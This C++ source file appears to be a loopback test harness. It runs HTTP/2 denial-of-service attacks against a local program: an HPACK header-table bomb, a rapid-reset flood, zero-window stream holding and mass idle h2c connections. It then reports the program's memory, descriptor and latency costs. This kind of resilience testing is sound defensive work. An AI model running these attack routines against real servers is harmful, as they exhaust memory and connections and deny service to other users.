// Attacks a running program's public port over cleartext HTTP/2 (upgraded from HTTP/1.1) and reports
// what it cost the program: its peak descriptors and resident memory (from /proc/<pid>) over their
// figures before, and the latency of a second client's GET /api/v1/server-info in a loop on a
// kept-alive HTTP/1.1 connection meanwhile; then, 10 s after the attack's connections have closed,
// the descriptors and resident memory left.
//
//   H2AttackLoad bomb   <port> <pid> [seconds]  4 connections, each sending a GET whose header list is
//                                                3,000-byte table references (128 KiB on the wire) each second
//   H2AttackLoad reset  <port> <pid> [seconds]  20 connections sending HEADERS + RST_STREAM, 2,000 pairs
//                                                each, reconnecting when sent away
//   H2AttackLoad window <port> <pid> [seconds] [path] [connections]  connections (default 2) with
//                                                SETTINGS_INITIAL_WINDOW_SIZE=0, 250 GETs of path
//                                                (default /big.bin) each
//   H2AttackLoad idle-h2c <port> <pid> [seconds] [path] [connections]  connections (default 200) that
//                                                upgrade, send the preface, their settings and the
//                                                acknowledgement of the program's, then nothing; counts
//                                                those the program closed
//
// Only loopback; every loop ends with the given seconds (default 10).
#include "Percentile.h"

#include "support/H2Frames.h"
#include "support/LoopbackSocket.h"
#include "support/ProcessFigures.h"

#include <arpa/inet.h>
#include <netinet/in.h>
#include <netinet/tcp.h>
#include <sys/socket.h>
#include <sys/time.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstring>
#include <string>
#include <thread>
#include <vector>

namespace {

using Clock = std::chrono::steady_clock;

using Bench::percentile;
using H2Frames::frame;
using TestSupport::sendAll;

// Reads wait 200 ms at most, so that an attack loop keeps its pace while the program is slow to answer.
int connectTo(uint16_t port)
{
    return TestSupport::connectWithin(port, timeval{0, 200 * 1000}, timeval{5, 0});
}

// Reads and drops what the server sent; false once it has closed the connection.
bool drain(int fd, bool wait)
{
    char buffer[65536];
    for (;;) {
        const ssize_t n = ::recv(fd, buffer, sizeof buffer, wait ? 0 : MSG_DONTWAIT);
        if (n == 0)
            return false;
        if (n < 0)
            return errno == EAGAIN || errno == EWOULDBLOCK || errno == EINTR;
        wait = false;
    }
}

// A GET of the path: static :method and :scheme, literal :path and :authority.
std::string getBlock(const std::string& path)
{
    return std::string("\x82\x86\x04", 3) + char(path.size()) + path + "\x01\x09localhost";
}

constexpr uint8_t kHeaders = 1, kRstStream = 3, kSettings = 4, kContinuation = 9;
constexpr uint8_t kEndStream = 1, kEndHeaders = 4, kAck = 1;

// Upgrades the connection to HTTP/2 with the settings (base64url of their payload), then sends the
// preface and the same settings.
int openHttp2(uint16_t port, const std::string& settingsText, const std::string& settingsPayload)
{
    const int fd = connectTo(port);
    if (fd < 0)
        return -1;
    if (!H2Frames::upgrade(fd, "/api/v1/server-info", settingsText, settingsPayload)) {
        ::close(fd);
        return -1;
    }
    return fd;
}

std::atomic<bool> g_stop{false};

void bombOne(uint16_t port)
{
    const int fd = openHttp2(port, "", "");
    if (fd < 0)
        return;
    // One 3,000-byte field into the table, then a one-byte reference to it per byte, 8 frames full;
    // a request again on the next stream each second.
    std::string block = getBlock("/api/v1/server-info") + std::string("\x40\x06x-bomb\x7f\xb9\x16", 11) +
        std::string(3000, 'b');
    block += std::string(8 * 16384 - block.size(), '\xbe');
    for (uint32_t stream = 3; !g_stop; stream += 2) {
        std::string out;
        for (size_t at = 0; at < block.size(); at += 16384)
            out += frame(at == 0 ? kHeaders : kContinuation,
                         uint8_t((at == 0 ? kEndStream : 0) | (at + 16384 >= block.size() ? kEndHeaders : 0)), stream,
                         block.substr(at, 16384));
        if (!sendAll(fd, out))
            break;
        const auto until = Clock::now() + std::chrono::seconds(1);
        bool open = true;
        while (!g_stop && Clock::now() < until && (open = drain(fd, true))) {
        }
        if (!open)
            break;
    }
    ::close(fd);
}

void resetMany(uint16_t port)
{
    const std::string cancel("\0\0\0\x08", 4);
    const std::string block = getBlock("/api/v1/server-info");
    while (!g_stop) {
        const int fd = openHttp2(port, "", "");
        if (fd < 0)
            continue;
        std::string batch;
        bool open = true;
        for (int i = 0; i < 2000 && open && !g_stop; ++i) {
            const uint32_t stream = uint32_t(3 + 2 * i);
            batch += frame(kHeaders, kEndStream | kEndHeaders, stream, block) + frame(kRstStream, 0, stream, cancel);
            if (batch.size() > 8192) {
                open = sendAll(fd, batch) && drain(fd, false);
                batch.clear();
            }
        }
        if (open && sendAll(fd, batch)) {
            const auto until = Clock::now() + std::chrono::seconds(2);
            while (!g_stop && Clock::now() < until && drain(fd, true)) {
            }
        }
        ::close(fd);
    }
}

void holdWindows(uint16_t port, const std::string& path)
{
    const std::string zeroWindow("\0\x04\0\0\0\0", 6);
    const int fd = openHttp2(port, "AAQAAAAA", zeroWindow);
    if (fd < 0)
        return;
    std::string out;
    for (int i = 0; i < 250; ++i)
        out += frame(kHeaders, kEndStream | kEndHeaders, uint32_t(3 + 2 * i), getBlock(path));
    sendAll(fd, out);
    while (!g_stop && drain(fd, true)) {
    }
    ::close(fd);
}

// Opens the connections, then watches them until the end: the number the program has closed.
std::atomic<int> g_idleClosed{0};
std::atomic<int> g_idleOpened{0};

void idleMany(uint16_t port, int connections)
{
    std::vector<int> fds;
    for (int i = 0; i < connections && !g_stop; ++i) {
        const int fd = openHttp2(port, "", "");
        if (fd < 0)
            continue;
        sendAll(fd, frame(kSettings, kAck, 0, ""));
        fds.push_back(fd);
    }
    g_idleOpened = int(fds.size());
    std::vector<bool> closed(fds.size(), false);
    while (!g_stop) {
        for (size_t i = 0; i < fds.size(); ++i)
            if (!closed[i] && !drain(fds[i], false)) {
                closed[i] = true;
                ++g_idleClosed;
            }
        std::this_thread::sleep_for(std::chrono::milliseconds(100));
    }
    for (const int fd : fds)
        ::close(fd);
}

long descriptors(int pid)
{
    return TestSupport::openDescriptors(pid);
}

long rssKb(int pid)
{
    return TestSupport::statusKb(pid, "VmRSS");
}

// GET /api/v1/server-info on a kept-alive connection, over and over; each answer's time in µs,
// a fresh connection after a failure, which counts as an error.
void probe(uint16_t port, std::vector<double>& micros, int& errors)
{
    int fd = -1;
    const std::string request = "GET /api/v1/server-info HTTP/1.1\r\nHost: localhost\r\n\r\n";
    while (!g_stop) {
        if (fd < 0 && (fd = connectTo(port)) < 0) {
            ++errors;
            continue;
        }
        const auto start = Clock::now();
        bool ok = sendAll(fd, request);
        std::string answer;
        size_t need = std::string::npos;
        char buffer[16384];
        while (ok && answer.size() < need && !g_stop) {
            const ssize_t n = ::recv(fd, buffer, sizeof buffer, 0);
            if (n == 0 || (n < 0 && errno != EAGAIN && errno != EWOULDBLOCK && errno != EINTR)) {
                ok = false;
                break;
            }
            if (n > 0)
                answer.append(buffer, size_t(n));
            const size_t end = answer.find("\r\n\r\n");
            if (need == std::string::npos && end != std::string::npos) {
                const size_t at = answer.find("Content-Length: ");
                need = end + 4 + (at == std::string::npos ? 0 : std::stoul(answer.substr(at + 16)));
            }
        }
        if (ok && answer.rfind("HTTP/1.1 200", 0) == 0) {
            micros.push_back(std::chrono::duration<double, std::micro>(Clock::now() - start).count());
        } else if (!g_stop) {
            ++errors;
            ::close(fd);
            fd = -1;
        }
    }
    if (fd >= 0)
        ::close(fd);
}

} // namespace

int main(int argc, char** argv)
{
    if (argc < 4) {
        std::fprintf(stderr, "usage: %s bomb|reset|window|idle-h2c <port> <pid> [seconds] [path] [connections]\n",
                     argv[0]);
        return 2;
    }
    const std::string attack = argv[1];
    const auto port = uint16_t(std::stoi(argv[2]));
    const int pid = std::stoi(argv[3]);
    const int seconds = argc > 4 ? std::stoi(argv[4]) : 10;
    const std::string path = argc > 5 ? argv[5] : "/big.bin";
    const int given = argc > 6 ? std::stoi(argv[6]) : 0;
    const long fdsBefore = descriptors(pid);
    const long rssBefore = rssKb(pid);
    std::atomic<long> fdsPeak{fdsBefore}, rssPeak{rssBefore};
    std::thread sampler([&] {
        while (!g_stop) {
            fdsPeak = std::max(fdsPeak.load(), descriptors(pid));
            rssPeak = std::max(rssPeak.load(), rssKb(pid));
            std::this_thread::sleep_for(std::chrono::milliseconds(20));
        }
    });
    std::vector<double> micros;
    int errors = 0;
    std::thread prober([&] { probe(port, micros, errors); });
    std::vector<std::thread> attackers;
    const int connections = given > 0 ? given
        : attack == "bomb"            ? 4
        : attack == "reset"           ? 20
        : attack == "idle-h2c"        ? 200
                                      : 2;
    if (attack == "idle-h2c")
        attackers.emplace_back(idleMany, port, connections);
    for (int i = 0; attack != "idle-h2c" && i < connections; ++i) {
        if (attack == "bomb")
            attackers.emplace_back(bombOne, port);
        else if (attack == "reset")
            attackers.emplace_back(resetMany, port);
        else
            attackers.emplace_back(holdWindows, port, path);
    }
    std::this_thread::sleep_for(std::chrono::seconds(seconds));
    g_stop = true;
    for (std::thread& t : attackers)
        t.join();
    prober.join();
    sampler.join();
    std::printf("%s: descriptors %ld -> peak %ld, RSS %ld -> peak %ld MiB; second client %zu GETs, p50 %.1f ms, "
                "p99 %.1f ms, max %.1f ms, %d errors\n",
                attack.c_str(), fdsBefore, fdsPeak.load(), rssBefore / 1024, rssPeak.load() / 1024, micros.size(),
                percentile(micros, 0.5) / 1000, percentile(micros, 0.99) / 1000,
                micros.empty() ? 0.0 : *std::max_element(micros.begin(), micros.end()) / 1000, errors);
    if (attack == "idle-h2c")
        std::printf("idle-h2c: %d of %d connections closed by the program within %d s\n", g_idleClosed.load(),
                    g_idleOpened.load(), seconds);
    // The attack's connections are closed: what the program gives back once freed memory has decayed.
    std::this_thread::sleep_for(std::chrono::seconds(10));
    std::printf("%s: 10 s after: descriptors %ld, RSS %ld MiB\n", attack.c_str(), descriptors(pid), rssKb(pid) / 1024);
    return 0;
}
